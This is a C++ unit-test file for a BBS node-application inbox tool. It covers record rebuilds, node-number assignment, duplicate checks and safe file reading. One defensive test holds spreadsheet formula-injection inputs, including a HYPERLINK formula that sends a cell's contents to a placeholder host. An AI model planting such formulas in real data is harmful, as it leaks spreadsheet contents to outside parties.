// The coordinator's records: a rebuild keeps every decision and id, a node number is never
// given twice, the list says what was decided and how each application came, and what the
// inbox reads and writes is bounded, safe in a spreadsheet and valid UTF-8. (A reply under
// another connection's lock waits on the clock: records_lock_test.cpp.)

#include <gtest/gtest.h>
#include <sqlite3.h>
#include <sys/stat.h>
#include <fcntl.h>
#include <sys/time.h>
#include <time.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <chrono>
#include <iostream>
#include <map>

#include "records.h"
#include "inbox/store.h"
#include "netmail/delivery.h"
#include "netmail/message.h"

namespace appgen::inbox {
namespace {

namespace fs = std::filesystem;
using namespace std::chrono_literals;
using testing::Applicant;

TEST_F(Records, ARebuildKeepsEveryIdAndDecisionAcrossABackupRename) {
  Save(1);
  Save(2);
  Save(3);
  ASSERT_EQ(Run({"scan", "saved"}).out, "Took in 3 applications.\n");
  ASSERT_EQ(Run({"accept", "1"}).exitCode, 0);
  ASSERT_EQ(Run({"decline", "3"}).exitCode, 0);
  // A second application of number 1 turns the first into 555-1001.312.~1~; the third's
  // file is gone.
  Save(1, {{13, "4"}});
  fs::remove(folder / "saved/555-1003.312");
  ASSERT_EQ(Run({"scan", "saved"}).out, "Took in 1 application.\n");

  const auto rebuild = Run({"scan", "--rebuild", "saved"});
  ASSERT_EQ(rebuild.exitCode, 0) << rebuild.errors;
  EXPECT_EQ(rebuild.out, "Took in 3 applications.\n");
  EXPECT_NE(rebuild.errors.find("Application 3 ("), std::string::npos) << rebuild.errors;
  EXPECT_EQ(StateOf(1), "accepted");
  EXPECT_EQ(StateOf(2), "new");
  EXPECT_EQ(StateOf(3), "declined") << "a decision outlives its file";
  EXPECT_EQ(StateOf(4), "new");
  EXPECT_NE(Run({"show", "1"}).out.find("555-1001.312.~1~"), std::string::npos);
  EXPECT_NE(Run({"show", "4"}).out.find("replaces: It replaces application 1"), std::string::npos);
  EXPECT_EQ(Run({"show", "5"}).exitCode, 1) << "no id was made anew";

  // A source that cannot be read would lose its applications: nothing changes.
  const auto unread = Run({"scan", "--rebuild", "missing"});
  EXPECT_EQ(unread.exitCode, 1);
  EXPECT_NE(unread.errors.find("The rebuild was not done"), std::string::npos) << unread.errors;
  EXPECT_EQ(StateOf(2), "new");
}

TEST_F(Records, NodeNumbersGivenOutAreRememberedAndNeverGivenTwice) {
  for (int k = 1; k <= 5; ++k) Save(k);
  ASSERT_EQ(Run({"scan", "saved"}).exitCode, 0);
  const auto first = Run({"reply", "1", "--accept"});
  ASSERT_EQ(first.exitCode, 0) << first.errors;
  ASSERT_EQ(Run({"reply", "2", "--accept"}).exitCode, 0);
  EXPECT_EQ(StateOf(1), "answered (accepted)");
  EXPECT_NE(Run({"show", "1"}).out.find("Node number given: 93:100/6\n"), std::string::npos);
  EXPECT_NE(Run({"show", "2"}).out.find("Node number given: 93:100/7\n"), std::string::npos);

  const struct {
    const char* node;
    int exitCode;
    const char* said;
  } choices[] = {
      {"7", 1, "93:100/7 was given to another accepted applicant"},  // application 2's
      {"5", 1, "the nodelist already gives 100/5"},
      {"9", 0, "Application 3 is accepted as 93:100/9."},
  };
  for (const auto& choice : choices) {
    const auto run = Run({"accept", "3", "--node", choice.node});
    EXPECT_EQ(run.exitCode, choice.exitCode) << choice.node;
    EXPECT_NE((run.out + run.errors).find(choice.said), std::string::npos) << run.out << run.errors;
  }
  EXPECT_EQ(StateOf(3), "accepted 93:100/9");
  EXPECT_EQ(Run({"nodelist", "4"}).out.rfind(",10,", 0), 0u) << "above every number given";
  ASSERT_EQ(Run({"decline", "5"}).exitCode, 0);
  EXPECT_EQ(StateOf(5), "declined");

  const auto nodes = Run({"nodes", "--net", "100"});
  ASSERT_EQ(nodes.exitCode, 0) << nodes.errors;
  const std::string expected =
      "; 93:100/6, application 1, answered ";
  EXPECT_EQ(nodes.out.rfind(expected, 0), 0u) << nodes.out;
  for (const char* line : {"\n,6,BBS_number_1,Town1_IL,Applicant_1,1-312-555-1001,9600,V32B,IBN\n",
                           "\n,7,BBS_number_2,", "\n; 93:100/9, application 3, not answered yet\n,9,"})
    EXPECT_NE(nodes.out.find(line), std::string::npos) << line << nodes.out;
  // Once the nodelist holds a number, it is no longer the coordinator's to list.
  testing::WriteFile(folder / "nodelist.txt",
                     std::string(kNodelist) + ",6,BBS_number_1,Town1_IL,Applicant_1,1-312-555-1001,9600\r\n");
  EXPECT_EQ(Run({"nodes"}).out.find("93:100/6"), std::string::npos);
  const auto list = Run({"list", "--csv-raw"}).out;
  EXPECT_NE(list.find(",answered (accepted),93:100/6,"), std::string::npos) << list;
}

// The checks tell the same person again from two people who share a name and a city.
TEST_F(Records, AReplacementIsTheSamePersonWithTheSameNumberOrAddress) {
  const struct {
    const char* what;
    std::map<int, std::string> changed;  // of applicant 1's answers
    const char* state;                   // of the second application
    const char* checks;
  } cases[] = {
      {"the same person, the same number", {{13, "4"}, {9, "1:2/999"}}, "new", "replaces"},
      {"the same person, the same address", {{12, "312-555-9999"}}, "new", "replaces"},
      {"another BBS, the sysop's name and city the same",
       {{12, "312-555-9999"}, {9, "1:2/999"}, {11, "Other BBS"}}, "new", "same-sysop"},
      {"another person, the same number", {{1, "Somebody Else"}, {9, "1:2/999"}}, "duplicate of 1",
       "dup-number"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    fs::remove_all(folder / "saved");
    fs::create_directories(folder / "saved");
    fs::remove(folder / "inbox.db");
    Save(1);
    auto second = Applicant(1);
    for (const auto& [question, answer] : c.changed) second[question] = answer;
    testing::WriteFile(folder / "saved/555-9999.312", testing::SavedApplication(second));
    fs::last_write_time(folder / "saved/555-9999.312", fs::file_time_type::clock::now() + 1h);
    ASSERT_EQ(Run({"scan", "saved"}).out, "Took in 2 applications.\n");
    const auto json = Run({"list", "--json"}).out;
    EXPECT_EQ(StateOf(2), c.state);
    EXPECT_NE(json.find(std::string("\"checks\": \"") + c.checks + "\""), std::string::npos) << json;
    EXPECT_EQ(StateOf(1), std::string_view(c.checks) == "replaces" ? "replaced by 2" : "new");
  }
}

// How each came, as the message shows it: a web application sent on by the hub's
// receiver, a door's caller, a node's own netmail, a saved file.
TEST_F(Records, CameBySaysWhatTheMessageShows) {
  const auto deliver = [&](int k, const std::string& programId, std::optional<DoorCaller> caller) {
    NetmailPlan plan;
    plan.folder = folder / "netmail";
    plan.coordinator = {93, 100, 1, 0, ""};
    plan.coordinatorName = "Munin";
    plan.from = FtnAddress{93, 100, static_cast<std::uint16_t>(k), 0, ""};
    plan.programId = programId;
    const std::string saved = testing::SavedApplication(Applicant(k));
    std::vector<std::string> lines;
    for (std::size_t at = 0; at < saved.size(); at = saved.find("\r\n", at) + 2)
      lines.push_back(saved.substr(at, saved.find("\r\n", at) - at));
    EXPECT_TRUE(DeliverApplication(plan, "x.app", lines, caller).sent);
  };
  deliver(2, "appgen-receive 9.9", std::nullopt);
  deliver(3, "appgen 9.9", DoorCaller{"Hugin Raven", "Hugin", 2});
  deliver(4, "appgen 9.9", std::nullopt);
  Save(5);
  ASSERT_EQ(Run({"scan", "netmail", "saved"}).exitCode, 0);
  const auto csv = Run({"list", "--csv"}).out;
  for (const char* came : {",web via 93:100/2,", ",door at 93:100/3 (caller Hugin),",
                           ",netmail from 93:100/4,", ",file,"})
    EXPECT_NE(csv.find(came), std::string::npos) << came << '\n' << csv;
}

// 16,000 applications of one BBS number are listed about as fast as 16,000 that differ:
// each check is a lookup, not a comparison with every earlier application.
TEST_F(Records, SixteenThousandOfOneNumberListAsFastAsSixteenThousandThatDiffer) {
  const auto listTime = [&](bool shared) {
    fs::remove(folder / "inbox.db");
    {
      Store store((folder / "inbox.db").string(), Access::ReadWrite);
      Transaction transaction(store.Db());
      for (int k = 0; k < 16000; ++k) {
        Entry entry;
        entry.arrived = "2026-12-13 20:41:07";
        entry.sourcePath = "/saved/" + std::to_string(k);
        entry.contentHash = std::to_string(k);
        entry.lines = "x";
        const auto answers = Applicant(k);
        for (std::size_t q = 0; q < answers.size(); ++q) entry.answers[q] = answers[q];
        if (shared) entry.answers[12] = "312-555-0000";
        store.Insert(entry);
      }
      transaction.Commit();
    }
    // Processor time, not the clock's: the machine's load does not count.
    const auto cpu = [] {
      timespec now{};
      ::clock_gettime(CLOCK_PROCESS_CPUTIME_ID, &now);
      return static_cast<double>(now.tv_sec) + static_cast<double>(now.tv_nsec) / 1e9;
    };
    const double start = cpu();
    const auto list = Run({"list", "--csv"});
    const double spent = cpu() - start;
    EXPECT_EQ(std::count(list.out.begin(), list.out.end(), '\n'), 16001);
    return spent;
  };
  const double differ = listTime(false);
  const double shared = listTime(true);
  std::cout << "16,000 applications listed: " << differ << " s of processor time all differing, "
            << shared << " s of one number\n";
  EXPECT_LT(shared, 3 * differ + 0.2);
}

// Files the inbox reads are regular files read up to their limit: a FIFO, a device or a
// 1 GiB file is refused at once with one sentence.
TEST_F(Records, AFifoADeviceOrAHugeFileIsRefusedAtOnce) {
  Save(1);
  ASSERT_EQ(Run({"scan", "saved"}).exitCode, 0);
  ASSERT_EQ(::mkfifo((folder / "fifo").c_str(), 0600), 0);
  {
    const int fd = ::open((folder / "sparse").c_str(), O_WRONLY | O_CREAT, 0600);
    ASSERT_GE(fd, 0);
    ASSERT_EQ(::ftruncate(fd, 1LL << 30), 0);
    ::close(fd);
  }
  const struct {
    std::vector<std::string> arguments;
    std::string settings;  // added to the settings
    const char* said;
  } cases[] = {
      {{"list", "--nodelist", "fifo"}, "", "The nodelist fifo: not a regular file"},
      {{"show", "1", "--nodelist", "sparse"}, "", "The nodelist sparse: larger than 64 MiB"},
      {{"nodelist", "1", "--nodelist", "/dev/zero"}, "", "The nodelist /dev/zero: not a regular file"},
      {{"reply", "1", "--text", "fifo"}, "", "The text fifo: not a regular file"},
      {{"reply", "1", "--text", "sparse"}, "", "The text sparse: larger than 64 KB"},
      {{"reply", "1", "--accept"}, "accept-text fifo\n", "The text fifo: not a regular file"},
      {{"list", "--config", "fifo"}, "", "fifo: not a regular file"},
  };
  const std::string settings = testing::ReadFile(folder / "inbox.cfg");
  for (const auto& c : cases) {
    SCOPED_TRACE(c.said);
    testing::WriteFile(folder / "inbox.cfg", settings + c.settings);
    const auto start = std::chrono::steady_clock::now();
    const auto run = Run(c.arguments);
    EXPECT_LT(std::chrono::steady_clock::now() - start, 1s);
    EXPECT_EQ(run.exitCode, 1);
    EXPECT_NE(run.errors.find(c.said), std::string::npos) << run.errors;
    EXPECT_EQ(std::count(run.errors.begin(), run.errors.end(), '\n'), 1) << run.errors;
  }
  EXPECT_EQ(Netmails(), 0u);
}

// A cell a spreadsheet would take for a formula gets a leading apostrophe; --csv-raw
// and --json keep every text exactly.
TEST_F(Records, TheCsvIsSafeInASpreadsheetAndTheRawFormsExact) {
  const struct {
    std::string answer;
    std::string cell;  // as --csv writes it
  } cases[] = {
      {"=HYPERLINK(\"http://x.example\"&B2;\"a\")", "\"'=HYPERLINK(\"\"http://x.example\"\"&B2;\"\"a\"\")\""},
      {"=1+1", "'=1+1"},
      {"+1 312", "'+1 312"},
      {"-5 users", "'-5 users"},
      {"@SUM(A1)", "'@SUM(A1)"},
      {"Crow's Nest", "Crow's Nest"},
      {"1+1=2", "1+1=2"},
  };
  for (std::size_t k = 0; k < std::size(cases); ++k)
    Save(static_cast<int>(k), {{11, cases[k].answer}});
  ASSERT_EQ(Run({"scan", "saved"}).exitCode, 0);
  const auto csv = Run({"list", "--csv"}).out;
  const auto raw = Run({"list", "--csv-raw"}).out;
  const auto json = Run({"list", "--json"}).out;
  for (const auto& c : cases) {
    SCOPED_TRACE(c.answer);
    EXPECT_NE(csv.find("," + c.cell + ","), std::string::npos) << csv;
    std::string quoted;
    for (const char ch : c.answer) quoted += ch == '"' ? std::string("\"\"") : std::string(1, ch);
    EXPECT_NE(raw.find(c.answer.find('"') == std::string::npos ? "," + c.answer + ","
                                                                 : ",\"" + quoted + "\","),
              std::string::npos) << raw;
    std::string escaped;
    for (const char ch : c.answer) escaped += ch == '"' ? std::string("\\\"") : std::string(1, ch);
    EXPECT_NE(json.find("\"bbs_name\": \"" + escaped + "\""), std::string::npos) << json;
  }
}

// An inbox made by the earlier version (no node numbers, file times in nanoseconds) is
// brought up to date: nothing read before is read again, and a node can be given.
TEST_F(Records, AnEarlierInboxIsBroughtUpToDate) {
  Save(1);
  const fs::path file = fs::absolute(folder / "saved/555-1001.312").lexically_normal();
  struct stat facts {};
  ASSERT_EQ(::stat(file.c_str(), &facts), 0);
  sqlite3* db = nullptr;
  ASSERT_EQ(sqlite3_open((folder / "inbox.db").c_str(), &db), SQLITE_OK);
  const std::string sql =
      "CREATE TABLE application (id INTEGER PRIMARY KEY, arrived TEXT NOT NULL, source_kind TEXT "
      "NOT NULL, source_path TEXT NOT NULL, content_hash TEXT NOT NULL, sender_name TEXT NOT NULL "
      "DEFAULT '', sender_address TEXT NOT NULL DEFAULT '', message_date TEXT NOT NULL DEFAULT '', "
      "msgid TEXT NOT NULL DEFAULT '', subject TEXT NOT NULL DEFAULT '', caller TEXT NOT NULL "
      "DEFAULT '', fault TEXT NOT NULL DEFAULT '', lines BLOB, answers TEXT NOT NULL DEFAULT '', "
      "decision TEXT NOT NULL DEFAULT '', answered TEXT NOT NULL DEFAULT '', reply_msgid TEXT NOT "
      "NULL DEFAULT '');"
      "CREATE TABLE seen_file (path TEXT PRIMARY KEY, size INTEGER NOT NULL, mtime INTEGER NOT NULL);"
      "INSERT INTO seen_file VALUES ('" + file.string() + "', " + std::to_string(facts.st_size) + ", " +
      std::to_string(facts.st_mtim.tv_sec * 1000000000LL + facts.st_mtim.tv_nsec) + ");";
  ASSERT_EQ(sqlite3_exec(db, sql.c_str(), nullptr, nullptr, nullptr), SQLITE_OK);
  sqlite3_close(db);
  EXPECT_EQ(Run({"scan", "saved"}).out, "Took in 0 applications.\n");
  fs::remove(folder / "saved/555-1001.312");
  Save(2);
  ASSERT_EQ(Run({"scan", "saved"}).out, "Took in 1 application.\n");
  EXPECT_EQ(Run({"accept", "1", "--node", "8"}).out, "Application 1 is accepted as 93:100/8.\n");
}

// A file dated in the year 2300 keeps its year; a folder whose name is not UTF-8 is
// listed as valid UTF-8; a database in a folder the program cannot write is read.
TEST_F(Records, FarDatesOddNamesAndReadOnlyFoldersAreListed) {
  const fs::path odd = folder / "saved\xFF\xC3(";
  fs::create_directories(odd);
  testing::WriteFile(odd / "555-1001.312", testing::SavedApplication(Applicant(1)));
  const timeval year2300[2] = {{10413792000, 0}, {10413792000, 0}};  // 2300-01-01
  ASSERT_EQ(::utimes((odd / "555-1001.312").c_str(), year2300), 0);
  const auto scan = Run({"scan", odd.string()});
  ASSERT_EQ(scan.exitCode, 0) << scan.errors;
  EXPECT_EQ(Run({"scan", odd.string()}).out, "Took in 0 applications.\n") << "its time was kept";
  for (const char* form : {"--csv", "--json"}) {
    const std::string out = Run({"list", form}).out;
    EXPECT_NE(out.find("2300-01-01"), std::string::npos) << out;
    EXPECT_NE(out.find("saved\xEF\xBF\xBD\xEF\xBF\xBD("), std::string::npos) << out;
  }
  EXPECT_NE(Run({"list", "--width", "132"}).out.find("2300-01-01"), std::string::npos);

  // Read as another user, who may not write the folder.
  if (::geteuid() != 0) GTEST_SKIP() << "needs root to read as another user";
  const fs::path shut = folder / "shut";
  fs::create_directories(shut);
  fs::copy_file(folder / "inbox.db", shut / "inbox.db");
  ::chmod((shut / "inbox.db").c_str(), 0644);
  ::chmod(shut.c_str(), 0555);
  ::chmod(folder.path().c_str(), 0755);
  const pid_t child = ::fork();
  if (child == 0) {
    if (::setgid(65534) != 0 || ::setuid(65534) != 0 || ::chdir(shut.c_str()) != 0) ::_exit(3);
    std::ostringstream out, errors;
    const std::vector<std::string> arguments{"list", "--csv"};
    const int code = inbox::RunInbox(arguments, out, errors, "9.9");
    ::_exit(code == 0 && out.str().find("2300-01-01") != std::string::npos ? 0 : 5);
  }
  int status = 0;
  ::waitpid(child, &status, 0);
  ::chmod(shut.c_str(), 0755);
  ASSERT_TRUE(WIFEXITED(status));
  EXPECT_EQ(WEXITSTATUS(status), 0) << "the list failed in a read-only folder";
}

}  // namespace
}  // namespace appgen::inbox
